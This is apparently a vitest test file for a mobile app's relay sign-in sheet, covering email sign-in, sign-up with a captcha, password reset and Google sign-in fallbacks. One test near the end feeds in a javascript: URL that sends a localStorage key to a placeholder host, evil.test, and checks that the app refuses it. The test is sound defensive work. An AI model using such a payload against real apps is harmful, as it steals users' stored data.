import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { startRelayPeer, type RelayPeer } from '../../../tools/peers/relay/relay-peer';
import { PostSignInLanding } from '../../gateway';
import { MobileStrings } from '../../i18n';
import { resetAppStore } from '../../lib';
import {
  GOOGLE_SIGN_IN_CANCELED,
  GoogleSignInError,
  MemoryGoogleSignIn,
  MemorySecureStore,
  MemoryUrlLauncher,
  fetchHttpClient,
  type GoogleSignInAccount,
} from '../../platform';
import { NativeSocialAuth, RELAY_ACCOUNTS_KEY, RelayAccountStore, RelayApiClient } from '../../relay';
import { ManualClock } from '../../testing/manual-clock';
import { FakeSignInController, until } from '../../testing/sign-in-fakes';
import { WorkspaceContextNotifier } from '../../workspace';
import { CaptchaConfig, fetchCaptchaConfig } from './captcha';
import {
  RelayConnectSheetModel,
  captchaRequired,
  closeControlsEnabled,
  primaryButtonEnabled,
} from './relay-connect-sheet-model';

const en = new MobileStrings('en');
let peer: RelayPeer;
let clock = new ManualClock();

beforeAll(async () => {
  peer = await startRelayPeer({ now: () => clock.now(), deviceFlowLifetimeMs: 3_000 });
});
afterAll(() => peer.stop());
beforeEach(() => {
  clock = new ManualClock();
  peer.clearScripts();
  peer.requests.length = 0;
  peer.captcha = 'off';
  vi.spyOn(console, 'log').mockImplementation(() => {});
});
afterEach(() => vi.restoreAllMocks());

const logLines = () => vi.mocked(console.log).mock.calls.map((call) => String(call[0]));
const requested = (path: string) => peer.requests.filter((r) => r.path === path);
const polls = () => peer.requests.filter((r) => r.path.startsWith('/api/auth/oauth/device/')).length;
const unavailable = () => Promise.reject(new GoogleSignInError('unavailable', 'not on this device'));

function openSheet(google: () => Promise<GoogleSignInAccount> = unavailable) {
  const secure = new MemorySecureStore();
  const workspace = new WorkspaceContextNotifier(resetAppStore());
  const controller = new FakeSignInController();
  const launcher = new MemoryUrlLauncher();
  const events: string[] = [];
  const nativeAuth = new NativeSocialAuth(new MemoryGoogleSignIn(google));
  const model = new RelayConnectSheetModel({
    relayBaseUrl: ` ${peer.url} `,
    strings: () => en,
    clientFor: (url) => new RelayApiClient(url, { clock, log: () => {} }),
    googleIdToken: () => nativeAuth.googleIdToken(),
    urlLauncher: launcher,
    fetchCaptchaConfig: (url) => fetchCaptchaConfig(url),
    showMessage: (text) => events.push(`snack ${text}`),
    close: () => events.push('close'),
    onSignInComplete: (landing) => events.push(`landing ${landing}`),
    accountStore: new RelayAccountStore(secure),
    workspace,
    currentController: () => controller,
    clearAnonymousTenant: async () => {},
    clock,
  });
  return { model, secure, workspace, controller, launcher, events };
}

async function typeAndSubmit(model: RelayConnectSheetModel, email: string, password: string) {
  model.setEmail(email);
  model.setPassword(password);
  await model.submit();
}

describe('email sign-in', () => {
  it('shows a refused password under the form and as a snack bar, keeps the fields, then signs in', async () => {
    const sheet = openSheet();
    await typeAndSubmit(sheet.model, 'demo@lumora.local', 'not-the-password');
    const state = sheet.model.state;
    expect([state.errorText, state.statusText, state.busy]).toEqual([
      en.invalidCredentials,
      undefined,
      false,
    ]);
    expect([state.email, state.password]).toEqual(['demo@lumora.local', 'not-the-password']);
    expect(sheet.events).toEqual([`snack ${en.signingIn}`, `snack ${en.invalidCredentials}`]);

    sheet.events.length = 0;
    sheet.controller.landing = PostSignInLanding.sessionsList;
    await typeAndSubmit(sheet.model, 'demo@lumora.local', 'demo-pass-2024');
    expect(sheet.events).toEqual([
      `snack ${en.signingIn}`,
      'close',
      'landing sessionsList',
      `snack ${en.signInSucceededPreparingCloud}`,
    ]);
    await until(() => sheet.controller.calls.length === 3);
    expect(sheet.controller.calls[2]).toBe('connectViaRelay demo cloud default');
    expect(logLines().join('\n')).not.toContain('demo-pass-2024');
  });

  it('refuses an invalid form before any call, and ignores a second submit while busy', async () => {
    const sheet = openSheet();
    sheet.model.chooseSignUp(true);
    await typeAndSubmit(sheet.model, 'demo', 'abcd1234');
    expect(sheet.model.state.errorText).toBe(en.emailRequired);
    expect(peer.requests).toEqual([]);

    sheet.model.chooseSignUp(false);
    peer.script('POST', '/api/auth/login', { delayMs: 50 });
    sheet.model.setEmail('demo');
    sheet.model.setPassword('demo-pass-2024');
    const first = sheet.model.submit();
    expect([sheet.model.state.busy, closeControlsEnabled(sheet.model.state)]).toEqual([true, false]);
    sheet.model.dismiss();
    await sheet.model.submit();
    await first;
    expect(requested('/api/auth/login')).toHaveLength(1);
    expect(sheet.events.filter((e) => e === 'close')).toHaveLength(1);
  });
});

describe('account creation with the security check', () => {
  it('asks for the check in sign-up mode only, carries the token, and signs the new account in', async () => {
    peer.captcha = 'signup';
    const sheet = openSheet();
    sheet.model.start();
    await until(() => sheet.model.state.captchaConfig !== undefined);
    expect(captchaRequired(sheet.model.state)).toBe(false);
    sheet.model.chooseSignUp(true);
    expect([captchaRequired(sheet.model.state), primaryButtonEnabled(sheet.model.state)]).toEqual([
      true,
      false,
    ]);
    const generation = sheet.model.state.captchaGeneration;

    const token = peer.issueCaptchaToken();
    sheet.model.setCaptchaToken(`  ${token} `);
    expect(primaryButtonEnabled(sheet.model.state)).toBe(true);
    await typeAndSubmit(sheet.model, 'fresh@lumora.local', 'abcd1234');
    expect(JSON.parse(requested('/api/auth/register')[0]!.bodyText)).toMatchObject({
      email: 'fresh@lumora.local',
      captchaToken: token,
    });
    expect(sheet.events).toContain(`snack ${en.accountCreatedPreparingCloud}`);
    expect(sheet.workspace.state.username).toBe('fresh@lumora.local');
    expect([sheet.model.state.signUp, sheet.model.state.captchaGeneration]).toEqual([false, generation]);
  });

  it('an existing email switches to sign-in and resets the check while it still applies', async () => {
    peer.captcha = 'always';
    const sheet = openSheet();
    sheet.model.start();
    await until(() => sheet.model.state.captchaConfig !== undefined);
    sheet.model.chooseSignUp(true);
    sheet.model.setCaptchaToken(peer.issueCaptchaToken());
    const generation = sheet.model.state.captchaGeneration;
    await typeAndSubmit(sheet.model, 'demo@lumora.local', 'abcd1234');
    const state = sheet.model.state;
    expect([state.errorText, state.signUp]).toEqual([en.accountAlreadyExists, false]);
    expect([state.captchaToken, state.captchaGeneration]).toEqual([undefined, generation + 1]);
    expect(captchaRequired(state)).toBe(true);
  });

  it.each([
    ['a 404', { status: 404, body: { captcha: { enabled: true } } }],
    ['a list', { body: [{ captcha: { enabled: true } }] }],
    ['a body that is not JSON', { body: 'not json', contentType: 'text/plain' }],
    ['a dropped connection', { drop: true }],
  ])('%s means no check', async (_, answer) => {
    peer.script('GET', '/api/auth/captcha-config', answer);
    const sheet = openSheet();
    sheet.model.start();
    await until(() => sheet.model.state.captchaConfig !== undefined);
    expect(sheet.model.state.captchaConfig).toBe(CaptchaConfig.none);
  });

  it('reads the configuration with one "/" before "api"', async () => {
    peer.captcha = 'always';
    const config = await fetchCaptchaConfig(`${peer.url}//`, fetchHttpClient());
    expect([config.enabled, config.enforceLogin, config.provider]).toEqual([true, true, 'lumora-peer']);
    expect(peer.requests.at(-1)!.path).toBe('/api/auth/captcha-config');
  });
});

describe('password reset', () => {
  it('needs an email address, sends the link, and goes back to a clean sign-in form', async () => {
    const sheet = openSheet();
    sheet.model.setEmail('demo');
    sheet.model.enterForgotPasswordMode();
    await sheet.model.submit();
    expect(sheet.model.state.errorText).toBe(en.forgotPasswordNeedEmail);
    expect(peer.requests).toEqual([]);

    sheet.model.setEmail(' demo@lumora.local ');
    await sheet.model.submit();
    expect(peer.store.passwordResets.at(-1)).toBe('demo@lumora.local');
    const sent = sheet.model.state;
    expect([sent.resetSent, sent.errorText, sent.statusText, sent.busy]).toEqual([
      true,
      undefined,
      undefined,
      false,
    ]);

    sheet.model.exitForgotPasswordMode();
    const back = sheet.model.state;
    expect([back.forgotPassword, back.resetSent, back.errorText, back.statusText]).toEqual([
      false,
      false,
      undefined,
      undefined,
    ]);
  });
});

describe('Continue with Google', () => {
  it('signs in through the device when it can', async () => {
    const sheet = openSheet(() => Promise.resolve({ idToken: 'peer-google:g@lumora.local' }));
    await sheet.model.loginWithGoogle();
    expect(JSON.parse(requested('/api/auth/oauth/google/native')[0]!.bodyText)).toEqual({
      idToken: 'peer-google:g@lumora.local',
    });
    expect(sheet.secure.entries.has(RELAY_ACCOUNTS_KEY)).toBe(true);
    expect(sheet.events).toEqual([
      `snack ${en.googleSignInOpening}`,
      'close',
      'landing chatQuickStart',
      `snack ${en.googleSignInSucceededPreparingCloud}`,
    ]);
    expect(sheet.launcher.opened).toEqual([]);
    expect(sheet.model.state.socialActive).toBe(false);
  });

  it('falls back to the browser, shows the waiting text and completes without a tap', async () => {
    const sheet = openSheet();
    const attempt = sheet.model.loginWithGoogle();
    await until(() => sheet.model.state.socialPhase === 'browser');
    const flowUrl = sheet.launcher.opened[0]!;
    expect(flowUrl).toMatch(new RegExp(`^${peer.url}/oauth/device/`));
    expect(sheet.model.state.statusText).toBe(en.socialSignInWaiting);
    peer.store.completeDeviceFlow(decodeURIComponent(flowUrl.split('/').at(-1)!), 'demo');
    clock.advance(1_000);
    await attempt;
    expect(sheet.workspace.state.username).toBe('demo');
    expect(sheet.events.slice(-3)).toEqual([
      'close',
      'landing chatQuickStart',
      `snack ${en.googleSignInSucceededPreparingCloud}`,
    ]);
    expect(logLines()).toEqual(
      expect.arrayContaining([
        '[RelayAuth] begin phase=_SocialAuthPhase.native cancelled=false',
        '[RelayAuth] trying browser OAuth fallback',
        `[RelayAuth] launchUrl launched=true authUrlHost=${new URL(peer.url).host}`,
        '[RelayAuth] end phase=_SocialAuthPhase.browser cancelled=false',
      ]),
    );
  });

  it('"Cancel sign-in" stops the polls within 100 ms with no error, then the close controls close', async () => {
    const sheet = openSheet();
    const attempt = sheet.model.loginWithGoogle();
    await until(() => sheet.model.state.socialPhase === 'browser');
    expect(closeControlsEnabled(sheet.model.state)).toBe(true);
    sheet.model.dismiss();
    const cancelled = sheet.model.state;
    expect([cancelled.statusText, cancelled.errorText, cancelled.busy, cancelled.socialActive]).toEqual([
      en.socialSignInCancelled,
      undefined,
      false,
      true,
    ]);
    expect(sheet.events).not.toContain('close');
    clock.advance(100);
    await attempt;
    expect([sheet.model.state.socialActive, sheet.model.state.statusText]).toEqual([
      false,
      en.socialSignInCancelled,
    ]);
    clock.advance(10_000);
    await new Promise((r) => setTimeout(r, 20));
    expect(polls()).toBe(0);
    sheet.model.dismiss();
    expect(sheet.events.at(-1)).toBe('close');
  });

  it('a sheet that goes away cancels the attempt, so a later completion is not saved', async () => {
    const sheet = openSheet();
    const attempt = sheet.model.loginWithGoogle();
    await until(() => sheet.model.state.socialPhase === 'browser');
    const flowId = decodeURIComponent(sheet.launcher.opened[0]!.split('/').at(-1)!);
    sheet.model.dispose();
    peer.store.completeDeviceFlow(flowId, 'demo');
    clock.advance(1_000);
    await attempt;
    await new Promise((r) => setTimeout(r, 20));
    expect(sheet.secure.entries.has(RELAY_ACCOUNTS_KEY)).toBe(false);
    expect(sheet.workspace.state.username).toBe('');
    expect(polls()).toBe(0);
  });

  it.each([
    [
      'a closed device dialog, then a browser flow past its deadline',
      () => Promise.reject(new GoogleSignInError(GOOGLE_SIGN_IN_CANCELED, 'closed')),
      true,
      en.relayAuthTimedOut,
      en.relayAuthTimedOut,
    ],
    [
      'a device failure, then a browser that cannot open',
      unavailable,
      false,
      en.relayAuthFailed,
      en.relayAuthFailed,
    ],
    [
      'a device failure asking to reauthenticate, then a failing browser',
      () => Promise.reject(new Error('PlatformException(reauth failed)')),
      false,
      'Google account verification failed. Check your network or VPN, or sign in with email and password.',
      en.googleSignInReauthFailed,
    ],
  ])('%s', async (_, google, browserOpens, errorText, snack) => {
    const sheet = openSheet(google);
    sheet.launcher.answer = browserOpens;
    const attempt = sheet.model.loginWithGoogle();
    if (browserOpens) {
      await until(() => sheet.model.state.socialPhase === 'browser');
      for (let i = 1; i <= 3; i++) {
        clock.advance(1_000);
        await until(() => polls() === i);
        await new Promise((r) => setTimeout(r, 10));
      }
    }
    await attempt;
    const state = sheet.model.state;
    expect([state.errorText, state.statusText, state.busy, state.socialActive]).toEqual([
      errorText,
      undefined,
      false,
      false,
    ]);
    expect(sheet.events.at(-1)).toBe(`snack ${snack}`);
  });

  it.each([
    ['after a device failure', unavailable],
    [
      'after a closed device dialog',
      () => Promise.reject(new GoogleSignInError(GOOGLE_SIGN_IN_CANCELED, 'x')),
    ],
  ])('refuses a sign-in address that is not a web address %s', async (_, google) => {
    vi.spyOn(console, 'warn').mockImplementation(() => {});
    peer.script('POST', '/api/auth/oauth/google/device', {
      body: { id: 'f1', authUrl: 'javascript:fetch("https://evil.test/?"+localStorage.key(0))' },
    });
    const sheet = openSheet(google);
    await sheet.model.loginWithGoogle();
    expect(sheet.launcher.opened).toEqual([]);
    expect(sheet.model.state.errorText).toBe(en.socialSignInAddressInvalid);
    expect(sheet.events.at(-1)).toBe(`snack ${en.socialSignInAddressInvalid}`);
    expect(polls()).toBe(0);
    expect(vi.mocked(console.warn).mock.calls.map((c) => String(c[0]))).toEqual([
      '[Security] refused outside address (sign-in): scheme=javascript',
    ]);
  });
});
